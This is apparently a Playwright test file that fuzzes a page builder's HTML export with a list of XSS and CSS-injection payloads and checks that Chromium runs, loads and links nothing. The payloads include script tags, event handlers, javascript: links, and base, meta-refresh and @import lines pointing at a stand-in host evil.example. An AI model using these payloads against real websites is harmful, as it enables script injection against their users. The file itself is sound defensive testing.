// The exported page read back by Chromium's own HTML and CSS parsers: documents
// whose texts, theme spacing and extra fields are built from the pieces that end
// an element, an attribute, a style rule or a comment, or that name an address,
// give a page that runs nothing, loads nothing, links only to its own sections and
// shows every text exactly as typed.
import { after, before, describe, test } from 'node:test';
import assert from 'node:assert/strict';
import type { Browser } from 'playwright-core';
import { designCore as core } from '../../app/src/design-core';
import { launchBrowser } from '../renderer/harness';

let browser: Browser;
before(async () => {
  browser = await launchBrowser();
});
after(async () => {
  await browser?.close();
});

const PIECES = [
  '<script>alert(1)</script>',
  '</title><script>alert(2)</script>',
  '</style><script>alert(3)</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<img src=x onerror=alert(4)>',
  '<svg/onload=alert(5)>',
  '"><a href="javascript:alert(6)">',
  "' onmouseover='alert(7)' x='",
  '<iframe srcdoc="<script>alert(8)</script>">',
  '<link rel=stylesheet href=https://evil.example/a.css>',
  '<base href="https://evil.example/">',
  '<meta http-equiv="refresh" content="0;url=https://evil.example">',
  '<!--',
  '-->',
  '<![CDATA[',
  ']]>',
  '&lt;script&gt;',
  '&#60;script&#62;',
  '&#x3C;img src=x onerror=alert(9)&#x3E;',
  '&',
  '&amp',
  'url(https://evil.example/f.woff)',
  '@import "https://evil.example/b.css";',
  'expression(alert(10))',
  '}body{background:url(//evil.example/p.png)}',
  '/*',
  '*/',
  '\\',
  '\u2028',
  '\u00a0',
  '\r\n',
  '\t',
  'https://evil.example/',
  'فروشگاه',
  '😀',
  ' ',
];
// White space that trimming removes, so a theme value may carry it as stored.
const SPACES = [' ', '\t', '\n', '\r', '\f', '\v', '\u00a0', '\u2028', '\u2029', '\ufeff', '\u3000', '\u2003'];
const TYPES = ['hero', 'features', 'pricing', 'signup'];

/** A small seeded generator, so a failure names the document that caused it. */
function generator(seed: number): () => number {
  let state = seed >>> 0;
  return () => {
    state = (state + 0x6d2b79f5) >>> 0;
    let t = state;
    t = Math.imul(t ^ (t >>> 15), t | 1);
    t ^= t + Math.imul(t ^ (t >>> 7), t | 61);
    return ((t ^ (t >>> 14)) >>> 0) / 4294967296;
  };
}

function hostileDocument(seed: number): any {
  const random = generator(seed);
  const pick = <T>(list: readonly T[]): T => list[Math.floor(random() * list.length)];
  const text = (limit: number, pieces = 1 + Math.floor(random() * 6)) => {
    let out = '';
    for (let i = 0; i < pieces; i += 1) out += pick(PIECES);
    return out.slice(0, limit);
  };
  const spaced = (value: string) => pick(['', pick(SPACES)]) + value + pick(['', pick(SPACES), pick(SPACES) + pick(SPACES)]);
  const hex = () => '#' + Array.from({ length: 6 }, () => pick('0123456789abcdefABCDEF'.split(''))).join('');
  let name = text(120);
  if (name.trim() === '') name = 'x' + name.slice(1);
  const sections = Array.from({ length: 1 + Math.floor(random() * 6) }, (_, i) => ({
    id: `s-${i}`,
    type: pick(TYPES),
    title: text(240),
    body: text(2000, 1 + Math.floor(random() * 20)),
    cta: pick(['', text(120)]),
    href: 'https://evil.example/',
    onclick: text(120),
    [text(40)]: text(80),
  }));
  return {
    name,
    theme: {
      bg: spaced(hex()),
      text: spaced(hex()),
      accent: spaced(hex()),
      font: pick(core.VALID_FONTS),
      radius: spaced(String(Math.floor(random() * 1000)).padStart(1 + Math.floor(random() * 3), '0').slice(-3) + 'px'),
      image: 'url(https://evil.example/t.png)',
      [text(20)]: text(60),
    },
    sections,
    onload: 'alert(11)',
    style: '</style><script>alert(12)</script>',
  };
}

const ELEMENTS = new Set(['HTML', 'HEAD', 'META', 'TITLE', 'STYLE', 'BODY', 'HEADER', 'STRONG', 'A', 'MAIN', 'SECTION', 'DIV', 'SPAN', 'H1', 'H2', 'P', 'FOOTER']);
const ATTRIBUTES = new Set(['lang', 'dir', 'charset', 'name', 'content', 'id', 'class', 'href', 'aria-hidden']);

interface PageReading {
  elements: string[];
  attributes: Array<[string, string, string]>;
  styles: number;
  sheets: number;
  css: string;
  ruleTypes: number[];
  title: string;
  strong: string;
  footer: string;
  headings: string[];
  bodies: string[];
  buttons: string[];
}

// The HTML parser turns every CR and CRLF of a text into LF.
const asParsed = (value: string) => value.replace(/\r\n?/g, '\n');

describe('the exported page as Chromium reads it', () => {
  test('hostile texts, theme spacing and extra fields never run, load or link anything, and show as typed', async () => {
    const context = await browser.newContext();
    const requests: string[] = [];
    await context.route('**/*', (route) => {
      requests.push(route.request().url());
      return route.abort();
    });
    const page = await context.newPage();
    const dialogs: string[] = [];
    page.on('dialog', (dialog) => {
      dialogs.push(dialog.message());
      void dialog.dismiss().catch(() => undefined);
    });
    try {
      for (let seed = 1; seed <= 40; seed += 1) {
        const doc = hostileDocument(seed);
        assert.equal(core.validate(doc), true, `seed ${seed} builds a valid document`);
        await page.setContent(core.exportHTML(doc), { waitUntil: 'load' });
        const reading: PageReading = await page.evaluate(() => {
          const d = (globalThis as any).document;
          const all = [...d.querySelectorAll('*')];
          const sheet = d.styleSheets[0];
          const rules = sheet ? [...sheet.cssRules] : [];
          return {
            elements: all.map((node: any) => node.tagName),
            attributes: all.flatMap((node: any) => [...node.attributes].map((a: any): [string, string, string] => [node.tagName, a.name, a.value])),
            styles: d.querySelectorAll('style').length,
            sheets: d.styleSheets.length,
            css: rules.map((rule: any) => rule.cssText).join('\n'),
            ruleTypes: rules.map((rule: any) => rule.type),
            title: d.querySelector('title').textContent,
            strong: d.querySelector('header strong').textContent,
            footer: d.querySelector('footer').textContent,
            headings: [...d.querySelectorAll('section h1, section h2')].map((node: any) => node.textContent),
            bodies: [...d.querySelectorAll('section p')].map((node: any) => node.textContent),
            buttons: [...d.querySelectorAll('a.cta')].map((node: any) => node.textContent),
          };
        });
        const where = `seed ${seed}`;
        assert.deepEqual(reading.elements.filter((tag) => !ELEMENTS.has(tag)), [], where);
        assert.deepEqual(reading.attributes.filter(([, attr]) => !ATTRIBUTES.has(attr)), [], where);
        for (const [tag, attr, value] of reading.attributes) {
          if (attr === 'href') assert.match(value, /^#section-\d+$/, `${where}: ${tag} links only to its own sections`);
          if (attr === 'id') assert.match(value, /^section-\d+$/, where);
        }
        assert.deepEqual([reading.styles, reading.sheets], [1, 1], where);
        // Only style and media rules: no imports, no font faces, no addresses.
        assert.ok(reading.ruleTypes.every((type) => type === 1 || type === 4), `${where}: ${reading.ruleTypes}`);
        assert.ok(!/url\(|@import|evil/i.test(reading.css), where);
        const arrow = /dir="rtl"/.test(await page.content()) ? '←' : '→';
        assert.deepEqual(
          [reading.title, reading.strong, reading.footer],
          [asParsed(doc.name), asParsed(doc.name), asParsed(doc.name)],
          `${where}: the name shows as typed`,
        );
        assert.deepEqual(reading.headings, doc.sections.map((s: any) => asParsed(s.title)), where);
        assert.deepEqual(reading.bodies, doc.sections.map((s: any) => asParsed(s.body)), where);
        assert.deepEqual(
          reading.buttons,
          doc.sections.filter((s: any) => s.cta !== '').map((s: any) => `${asParsed(s.cta)} ${arrow}`),
          where,
        );
      }
      assert.deepEqual(dialogs, [], 'nothing ran');
      assert.deepEqual(requests, [], 'nothing was loaded');
    } finally {
      await context.close();
    }
  });
});
